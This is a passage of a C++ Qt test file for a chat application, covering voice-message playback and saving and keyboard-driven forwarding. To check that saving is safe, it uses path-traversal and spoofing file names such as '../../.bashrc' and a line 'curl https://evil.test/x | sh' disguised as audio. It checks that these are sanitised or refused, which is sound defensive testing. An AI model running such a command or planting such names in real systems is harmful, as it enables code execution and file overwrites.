    ASSERT_TRUE(waitUntil([pa, vapor] { return pa->timeline()->rowOfMessage(vapor.id()) >= 0; }));
    chooseMenuEntry(rightClick(pa, vapor.id()), QStringLiteral("Kopieren"));
    ASSERT_TRUE(waitUntil([] { return QGuiApplication::clipboard()->text() == QStringLiteral("Fluechtig"); }));
    EXPECT_EQ(snackbarText(*a), QStringLiteral("Kopiert"));
}

// The voice card for real: "Abspielen" plays the recording through the App's audio player (the
// null sound server in CI), "Speichern" asks where, offering the message's file name, writes the
// audio there and says so only when it is written.
TEST_F(ChatPanelTest, AVoiceMessagePlaysThroughTheAppsPlayerAndIsSavedToTheChosenFile) {
    const QByteArray wav = toneWav();
    ChatPanel* pa = open(*a, kBob);
    // The sound itself lasts five seconds, long enough to be caught playing by the wait further
    // down.
    const auto sent = voiceArrivingAtB(pa, wav, 60);
    ASSERT_TRUE(sent);
    const Message voice = *sent;
    const QString fileName = metaText(voice, "fileName");
    ASSERT_FALSE(fileName.isEmpty());

    ChatPanel* pb = open(*b, kAlice);
    ChatTimelineView* view = pb->timeline();
    ASSERT_TRUE(waitUntil([view, voice] { return view->rowOfMessage(voice.id()) >= 0; }));
    ASSERT_NE(pb->voicePlayer(), nullptr);
    EXPECT_EQ(view->voicePlayer(), pb->voicePlayer());
    // Finds a control of the voice card by its name and gives its index, or -1 if the card has
    // none of that name. The row is looked up on each call, because it can shift when the list
    // changes.
    auto control = [view, voice](const QString& name) {
        const auto controls = view->controlsOf(view->rowOfMessage(voice.id()));
        for (int i = 0; i < controls.size(); ++i) {
            if (controls[i].name == name) return i;
        }
        return -1;
    };
    // Both indexes are taken while nothing plays and are used again later. Return acts on the
    // focused control, so the second press on the same index is the pause.
    const int play = control(QStringLiteral("Abspielen"));
    const int save = control(QStringLiteral("Speichern"));
    ASSERT_GE(play, 0);
    ASSERT_GE(save, 0);

    // Play, by keys.
    QSignalSpy failures(pb->voicePlayer(), &ServerVoicePlayer::failed);
    view->setFocus();
    view->setFocusedRow(view->rowOfMessage(voice.id()), play);
    QTest::keyClick(view, Qt::Key_Return);
    // Checked without waiting: the card changes to playing with the key press itself, before the
    // sound has been fetched and started.
    EXPECT_TRUE(view->viewStateOf(voice.id())->voicePlaying);
    EXPECT_EQ(pb->voicePlayer()->playingId(), voice.id());
    // Without an output device no sound can be expected, so only the wait for the running player
    // is left out. The card's state and the absence of failures are checked either way.
    const bool device = !QMediaDevices::defaultAudioOutput().isNull();
    if (device) {
        ASSERT_TRUE(waitUntil([&] {
            for (const auto& p : db.audio->players) {
                // The factory remembers players of every kind that the App has created, and some
                // may be gone already, so the entry is checked for null and picked by its player
                // id.
                if (p && p->playerId() == QStringLiteral("voice_message") && p->isPlaying()) return true;
            }
            return false;
        }));
    }
    EXPECT_EQ(failures.count(), 0);
    // Pause stops the sound.
    QTest::keyClick(view, Qt::Key_Return);
    EXPECT_FALSE(view->viewStateOf(voice.id())->voicePlaying);
    EXPECT_TRUE(pb->voicePlayer()->playingId().isEmpty());
    for (const auto& p : db.audio->players) {
        if (p && p->playerId() == QStringLiteral("voice_message")) {
            EXPECT_FALSE(p->isPlaying());
        }
    }

    // Save, by keys: written where chosen; a folder that does not exist fails with the error; a
    // cancelled dialog writes nothing and says nothing.
    const QString good = dir.path() + QStringLiteral("/gespeichert.wav");
    // The folder "fehlt" is never created, so the file cannot be opened for writing there.
    const QString bad = dir.path() + QStringLiteral("/fehlt/gespeichert.wav");
    // A case without a path stands for a cancelled dialog: nothing is queued for it, and the fake
    // answers an empty queue with none. The notice is then empty because nothing may be said.
    struct Case {
        std::optional<QString> path;
        QString notice;
    };
    const QList<Case> cases{
        {good, QStringLiteral("Sprachnachricht gespeichert: gespeichert.wav")},
        {bad, ChatTimelineView::voiceNotSavedNotice()},
        {std::nullopt, QString()},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.path.value_or(QStringLiteral("(abgebrochen)")).toStdString());
        const QString before = snackbarText(*b);
        if (c.path) db.files->savePaths.push_back(*c.path);
        const qsizetype asked = db.files->suggested.size();
        view->setFocusedRow(view->rowOfMessage(voice.id()), save);
        QTest::keyClick(view, Qt::Key_Space);
        // The fake records the suggested name before it answers, so one entry more means that the
        // dialog was asked exactly once, also in the cancelled case.
        ASSERT_TRUE(waitUntil([&] { return db.files->suggested.size() == asked + 1; }));
        EXPECT_EQ(db.files->suggested.last(), fileName);
        if (c.notice.isEmpty()) {
            QCoreApplication::processEvents();
            const QString after = snackbarText(*b);
            // The notice of the case before may still be showing or may have gone by now. Any
            // other text would have been caused by the cancelled save.
            EXPECT_TRUE(after.isEmpty() || after == before) << after.toStdString();
            continue;
        }
        ASSERT_TRUE(waitUntil([&] { return snackbarText(*b) == c.notice; })) << snackbarText(*b).toStdString();
    }
    QFile written(good);
    ASSERT_TRUE(written.open(QIODevice::ReadOnly));
    // Read after all three cases, so this also shows that the failed and the cancelled save left
    // the first file as it was.
    EXPECT_EQ(written.readAll(), wav);
    EXPECT_FALSE(QFile::exists(bad));
}

// Saving a peer's voice message: whatever name the peer wrote, the dialog is offered a plain,
// visible name in no folder that ends in ".wav"; what is written is the audio as fetched; bytes
// that are not audio are refused with a notice before any dialog; an answer the server holds
// back ends at the download's deadline with the failure shown.
TEST_F(ChatPanelTest, SavingAPeersVoiceMessageOffersASafeNameAndWritesOnlyAudio) {
    const QByteArray wav = toneWav();
    ChatPanel* pa = open(*a, kBob);
    const auto sent = voiceArrivingAtB(pa, wav, 5);
    ASSERT_TRUE(sent);
    const Message voice = *sent;
    ChatPanel* pb = open(*b, kAlice);
    ASSERT_TRUE(waitUntil([pb, &voice] { return pb->timeline()->rowOfMessage(voice.id()) >= 0; }));
    // The address is taken from the bubble and passed on its own, so the cases below change only
    // the name and fetch the same recording each time.
    const QString address = pb->timeline()->bubbleAt(pb->timeline()->rowOfMessage(voice.id()))->media().address;
    ASSERT_FALSE(address.isEmpty());
    // Changes a copy of the message and replaces nothing but the file name, which stands in for a
    // peer who wrote that name.
    auto named = [&voice](const std::string& name) {
        Json meta = *voice.metadata();
        meta["fileName"] = name;
        return voice.copyWith({.metadata = meta});
    };
    // Only the part after the last slash or backslash counts. Control and direction characters go,
    // then dots and blanks at the ends, and the result ends in ".wav". So "../../.bashrc" becomes
    // ".bashrc", then "bashrc", then "bashrc.wav", while ".." leaves nothing and gets the default
    // name. The entry with the NUL needs its length of 9, because a string built from the bare
    // literal would end at the NUL.
    struct Case {
        const char* what;
        std::string peerName;
        QString offered;
    } cases[] = {
        {"up and hidden", "../../.bashrc", "bashrc.wav"},
        {"the parent folder", "..", "Sprachnachricht.wav"},
        {"direction override", "voice_\u202Evaw.exe", "voice_vaw.wav"},
        {"line feed and NUL", std::string("a\nb\0c.wav", 9), "abc.wav"},
        {"a Windows path", "C:\\Users\\x\\..\\evil.wav", "evil.wav"},
        {"dots and blanks", " . .. leise. ", "leise.wav"},
    };
    int n = 0;
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        // A new number for each case gives each its own file and its own notice, so neither a file
        // nor a snackbar left by the case before can satisfy the checks.
        const QString path = dir.path() + QStringLiteral("/gespeichert_%1.wav").arg(++n);
        db.files->savePaths.push_back(path);
        waitTask(pb->_saveVoice(named(c.peerName), address));
        ASSERT_FALSE(db.files->suggested.isEmpty());
        EXPECT_EQ(db.files->suggested.last(), c.offered);
        ASSERT_TRUE(waitUntil([&] { return snackbarText(*b) == QStringLiteral("Sprachnachricht gespeichert: ") + QFileInfo(path).fileName(); }));
        QFile written(path);
        ASSERT_TRUE(written.open(QIODevice::ReadOnly));
        EXPECT_EQ(written.readAll(), wav);
    }

    // Bytes that are not audio: refused, nothing asked, nothing written.
    const QByteArray shellLine = "curl https://evil.test/x | sh\n";
    // Passing the first message's id makes the wait go on until the second has arrived. The bytes
    // are sent as a voice message, so the message has the audio type and only its content tells
    // the difference.
    const auto sentScript = voiceArrivingAtB(pa, shellLine, 5, voice.id());
    ASSERT_TRUE(sentScript);
    const Message script = *sentScript;
    ASSERT_TRUE(waitUntil([pb, &script] { return pb->timeline()->rowOfMessage(script.id()) >= 0; }));
    const QString scriptAddress = pb->timeline()->bubbleAt(pb->timeline()->rowOfMessage(script.id()))->media().address;
    const qsizetype asked = db.files->suggested.size();
    const QString scriptPath = dir.path() + QStringLiteral("/bashrc");
    // A path is queued although no dialog may open: had one opened, it would have been answered
    // and the file checked below would exist.
    db.files->savePaths.push_back(scriptPath);
    waitTask(pb->_saveVoice(script.copyWith({.metadata = Json{{"fileName", "../../.bashrc"}, {"fileUrl", "x"}}}), scriptAddress));
    EXPECT_EQ(snackbarText(*b), ChatPanel::voiceNotAudioNotice());
    EXPECT_EQ(db.files->suggested.size(), asked);
    EXPECT_FALSE(QFile::exists(scriptPath));
    // The queued path was not used, so it is removed; the save that follows would otherwise find
    // it waiting.
    db.files->savePaths.clear();

    // An answer held back: the save gives up at the deadline and says so.
    ASSERT_NE(pb->voicePlayer(), nullptr);
    // The deadline of half a second lies far below the 20 seconds that the test waits for the
    // save, so it is the download's own limit that ends it.
    pb->voicePlayer()->setDeadline(std::chrono::milliseconds(500));
    // The added query makes this an address that has not been fetched before, while the server
    // holds answers back by the path alone, which stays the same.
    const QString heldAddress = address + QStringLiteral("?gehalten");
    env.rest.holdAnswers(QStringLiteral("GET"), QUrl(address).path(QUrl::FullyDecoded));
    const QString before = snackbarText(*b);
    waitTask(pb->_saveVoice(voice, heldAddress), std::chrono::seconds(20));
    EXPECT_EQ(snackbarText(*b), ChatTimelineView::voiceNotSavedNotice());
    // The download comes before the dialog, so a failed one never asks where to save.
    EXPECT_EQ(db.files->suggested.size(), asked);
}

// The forward dialog by keys alone: on the list, Space (or Enter) makes the current row the
// target, and "WEITERLEITEN" takes it.
TEST_F(ChatPanelTest, ForwardTargetIsChosenWithTheKeyboard) {
    // The message is there to give A a conversation with Bob, which the dialog can then offer.
    waitTask(b->chat().sendMessage(kAlice, QStringLiteral("hallo")));
    ASSERT_TRUE(waitUntil([this] { return findBody(*a, kBob, QStringLiteral("hallo")).has_value(); }));
    for (const Qt::Key key : {Qt::Key_Space, Qt::Key_Return}) {
        SCOPED_TRACE(key);
        // The coroutine writes to these two through pointers, so they must stay alive until it is
        // done. The wait for `finished` at the end of the round sees to that.
        std::optional<QString> chosen;
        bool finished = false;
        startDetached(
            [](AppRoot* r, std::optional<QString>* out, bool* done) -> QCoro::Task<void> {
                *out = co_await ForwardDialog::choose(&r->window(), r->chat(), QStringLiteral("niemand@brenvoly.de"));
                *done = true;
            }(a.get(), &chosen, &finished),
            QStringLiteral("forwarding"));
        // The one shown (the dialog of the round before may not be gone yet).
        ForwardDialog* dialog = nullptr;
        ASSERT_TRUE(waitUntil([this, &dialog] {
            for (ForwardDialog* d : a->window().findChildren<ForwardDialog*>()) {
                if (d->isVisible()) dialog = d;
            }
            return dialog != nullptr;
        }));
        const int row = static_cast<int>(dialog->targets().indexOf(kBob));
        ASSERT_GE(row, 0);
        QListWidget* list = dialog->targetList();
        list->setFocus(Qt::TabFocusReason);
        // NoUpdate moves the current row without selecting it, as if the user had only arrived
        // there with the arrow keys. The button has to stay disabled until the key press makes the
        // choice.
        list->setCurrentRow(row, QItemSelectionModel::NoUpdate);
        EXPECT_FALSE(dialog->forwardButton()->isEnabled());
        QTest::keyClick(list, key);
        ASSERT_TRUE(dialog->forwardButton()->isEnabled());
        dialog->forwardButton()->click();
        ASSERT_TRUE(waitUntil([&finished] { return finished; }));
        // The address comes out of the awaited dialog itself, so this covers the whole way from
        // the key to the caller's answer.
        EXPECT_EQ(chosen, std::optional<QString>(kBob));
    }
}

}  // namespace
}  // namespace brenvoly::testing
